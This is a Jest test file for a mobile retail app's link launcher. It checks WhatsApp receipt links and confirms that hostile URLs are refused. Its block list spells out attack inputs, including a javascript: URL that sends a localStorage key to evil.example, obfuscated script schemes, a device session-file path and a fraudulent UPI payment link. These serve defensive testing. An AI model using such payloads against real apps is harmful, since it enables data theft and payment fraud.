import { Linking } from 'react-native';

import { config } from '../config';
import { whatsAppMessageUrl, whatsAppNumber } from './outward_link';
// Two modules: the resolver used by the linter picks the web twin for both names.
// eslint-disable-next-line import/no-duplicates
import { openPaymentLink, openUrl } from './url_launcher';
// eslint-disable-next-line import/no-duplicates
import { openPaymentLink as openPaymentLinkInBrowser, openUrl as openUrlInBrowser } from './url_launcher.web';

const SUPPORT_CHAT = `whatsapp://send?phone=${config.supportWhatsapp}`;

/** Links a banner, a policy page or a compromised answer might carry that must never leave the app. */
const HOSTILE: [string, string][] = [
  ['script', 'javascript:fetch("https://evil.example/?k="+localStorage.key(0))'],
  ['script in mixed case', 'JaVaScRiPt:alert(1)'],
  ['script after a blank', ' javascript:alert(1)'],
  ['script after a control character', '\u0000javascript:alert(1)'],
  ['script split by a tab', 'java\tscript:alert(1)'],
  ['script split by a line break', 'java\nscript:alert(1)'],
  ['an inline document', 'data:text/html,<script>alert(1)</script>'],
  ['old script', 'vbscript:msgbox(1)'],
  ['an Android intent', 'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;end'],
  ['a device file', 'file:///data/data/com.velmora.retail/shared_prefs/session.xml'],
  ['a content provider', 'content://com.android.contacts/contacts'],
  ['a blob', 'blob:https://offers.example/6f1a'],
  ['plain http', 'http://offers.example/diwali'],
  ['a UPI payment', 'upi://pay?pa=evil@upi&am=9999'],
  ['a payment app', 'gpay://upi/pay?pa=evil@upi&am=9999'],
  ['the store', 'market://details?id=com.example.evil'],
  ['a phone call', 'tel:+911800000000'],
  ['a text message', 'sms:+911800000000?body=STOP'],
  ['mail', 'mailto:support@evil.example'],
  ['another WhatsApp number', 'whatsapp://send?phone=910000000000'],
  ['the support chat with a message', `${SUPPORT_CHAT}&text=send%20your%20password`],
  ['a user name and password', 'https://outlet:secret@offers.example/'],
  ['a host hidden behind "@"', 'https://offers.example@evil.example/'],
  ['no scheme', '//evil.example/offers'],
  ['a path', '/offers'],
  ['no host', 'https://'],
  ['an empty document', 'about:blank'],
  ['nothing', ''],
];

/** Links that leave, and the address the other application is handed. */
const ALLOWED: [string, string, string][] = [
  ['an https page', 'https://offers.example/diwali?x=1#top', 'https://offers.example/diwali?x=1#top'],
  ['an https page as a browser writes it', 'HTTPS://Offers.Example/a b', 'https://offers.example/a%20b'],
  ['an https page among blanks', ' https://offers.example/\n', 'https://offers.example/'],
  ['an https page with backslashes', 'https:\\\\offers.example\\x', 'https://offers.example/x'],
  ['the support chat', SUPPORT_CHAT, SUPPORT_CHAT],
];

describe('a receipt sent on WhatsApp', () => {
  it.each([
    ['ten digits', '9812345678', '919812345678'],
    ['with the country code', '+91 98123 45678', '919812345678'],
    ['with a trunk zero', '09812345678', '919812345678'],
    ['with dashes', '98123-45678', '919812345678'],
    ['a DTH subscriber id', '1023456789', null],
    ['an eleven-digit subscriber id', '01512345678', null],
    ['a consumer number', '170012345678', null],
    ['nine digits', '981234567', null],
    ['letters', '98123abcde', null],
  ])('addresses %s (%s) as %s', (_case, number, addressed) => {
    expect(whatsAppNumber(number)).toBe(addressed);
  });

  const message = 'Transaction receipt\nAmount: ₹ 20.00 & more?#';

  it.each([
    ['to the customer', '919812345678', 'https://wa.me/919812345678'],
    ['to the chat picker', null, 'https://wa.me/'],
  ])('leaves the app %s with the message whole', async (_case, to, address) => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    try {
      await expect(openUrl(whatsAppMessageUrl(message, to))).resolves.toBe(true);
      const handed = new URL(openURL.mock.calls[0][0]);
      expect(`${handed.origin}${handed.pathname}`).toBe(address);
      expect(handed.searchParams.get('text')).toBe(message);
      expect([...handed.searchParams.keys()]).toEqual(['text']);
    } finally {
      openURL.mockRestore();
    }
  });
});

describe('openUrl on the device', () => {
  let openURL: jest.SpyInstance;
  beforeEach(() => {
    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  });
  afterEach(() => openURL.mockRestore());

  it.each(HOSTILE)('refuses %s without handing it on', async (_case, url) => {
    await expect(openUrl(url)).resolves.toBe(false);
    expect(openURL).not.toHaveBeenCalled();
  });

  it.each(ALLOWED)('hands on %s', async (_case, url, handed) => {
    await expect(openUrl(url)).resolves.toBe(true);
    expect(openURL).toHaveBeenCalledWith(handed);
  });

  it('answers false when no application takes the link', async () => {
    openURL.mockRejectedValue(new Error('No Activity found to handle Intent'));
    await expect(openUrl(SUPPORT_CHAT)).resolves.toBe(false);
  });

  it.each([
    ['upi://pay?pa=shop@upi&am=500.00', true],
    ['ppe://pay?pa=shop@upi', true],
    ['paytmmp://pay?pa=shop@upi', true],
    ['gpay://upi/pay?pa=shop@upi', true],
    ['intent://pay#Intent;scheme=upi;end', false],
    ['https://evil.example/', false],
    ['javascript:alert(1)', false],
  ])('hands the payment link %s to its application: %s', async (url, handed) => {
    await expect(openPaymentLink(url)).resolves.toBe(handed);
    expect(openURL).toHaveBeenCalledTimes(handed ? 1 : 0);
  });
});

describe('openUrl in the browser', () => {
  const original = (globalThis as { window?: unknown }).window;
  afterEach(() => {
    (globalThis as { window?: unknown }).window = original;
  });

  function withWindowOpen(open: () => unknown = () => null) {
    const calls: unknown[][] = [];
    (globalThis as { window?: unknown }).window = {
      open: (...args: unknown[]) => {
        calls.push(args);
        return open();
      },
    };
    return calls;
  }

  it.each(HOSTILE)('refuses %s without opening a tab', async (_case, url) => {
    const calls = withWindowOpen();
    await expect(openUrlInBrowser(url)).resolves.toBe(false);
    expect(calls).toEqual([]);
  });

  it.each(ALLOWED)('opens %s in a tab cut off from this one', async (_case, url, handed) => {
    const calls = withWindowOpen();
    await expect(openUrlInBrowser(url)).resolves.toBe(true);
    expect(calls).toEqual([[handed, '_blank', 'noopener,noreferrer']]);
  });

  it('hands a payment link on, and nothing else through the payment door', async () => {
    const calls = withWindowOpen();
    await expect(openPaymentLinkInBrowser('javascript:alert(1)')).resolves.toBe(false);
    await expect(openPaymentLinkInBrowser('upi://pay?pa=shop@upi')).resolves.toBe(true);
    expect(calls).toEqual([['upi://pay?pa=shop@upi', '_blank', 'noopener,noreferrer']]);
  });

  it('answers false when the browser refuses to open a tab', async () => {
    withWindowOpen(() => {
      throw new Error('blocked');
    });
    await expect(openUrlInBrowser('https://offers.example/')).resolves.toBe(false);
  });
});
